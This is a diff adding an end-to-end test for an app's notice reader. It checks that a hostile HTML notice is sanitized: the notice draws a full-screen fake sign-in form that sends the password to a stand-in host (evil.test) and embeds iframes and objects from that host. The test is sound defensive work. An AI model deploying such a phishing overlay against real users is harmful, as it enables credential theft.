@@ -103,6 +103,30 @@ test.describe('banner and notice reader', () => {
     expect(await page.evaluate(() => window.__ranOnError)).toBeUndefined()
   })
 
+  test('a notice that tries to draw a fake sign-in over the app shows as plain text, and its link opens in the system browser', async ({ openApp, page, standIn }) => {
+    const fake =
+      '<style>body{background:red}</style>' +
+      '<div style="position:fixed;inset:0;z-index:9999;background:#fff">' +
+      '<form action="https://evil.test/steal"><input type="password" placeholder="请输入密码"><button>登录</button></form>' +
+      '<a href="https://evil.test/login">重新登录</a></div>' +
+      '<iframe src="https://evil.test/frame"></iframe><object data="https://evil.test/o"></object><embed src="https://evil.test/e">'
+    await standIn.control('inform', { inform_id: 9003, content: fake })
+    await standIn.control('banners', { code: 'enterprise_index_banner', banners: [{ banner_id: 1, file_id: 'banner-8001', jump_type: 2, inform_id: 9003 }] })
+    await openApp()
+    await signIn(page, '13800000001')
+    await screen(page, MERCHANT_HOME_ROUTE).locator('.banner-image').click()
+    const body = screen(page, BANNER_DETAIL).locator('.safe-html')
+    await expect(body.getByText('重新登录')).toBeVisible()
+    await expect(body.locator('style, form, input, button, iframe, object, embed, [style]')).toHaveCount(0)
+    expect(await page.evaluate(() => getComputedStyle(document.body).backgroundColor)).not.toBe('rgb(255, 0, 0)')
+    const layer = await body.locator('div').first().evaluate((el) => getComputedStyle(el).position)
+    expect(layer).not.toBe('fixed')
+    await body.getByText('重新登录').click()
+    await expect(screen(page, BANNER_DETAIL)).toBeVisible()
+    const opened = () => page.evaluate(() => (window.__deviceCalls ?? []).filter((c) => c.call === 'openUrl').map((c) => c.args))
+    await expect.poll(opened).toEqual([['https://evil.test/login']])
+  })
+
   test('a refused notice leaves the reader empty under "通知详情"', async ({ openApp, page, standIn }) => {
     await standIn.control('banners', { code: 'enterprise_index_banner', banners: [{ banner_id: 1, file_id: 'banner-8001', jump_type: 2, inform_id: 9002 }] })
     await standIn.fault('api/nurse/common/getInformDetail', { kind: 'code', code: 211, msg: '通知不存在' })
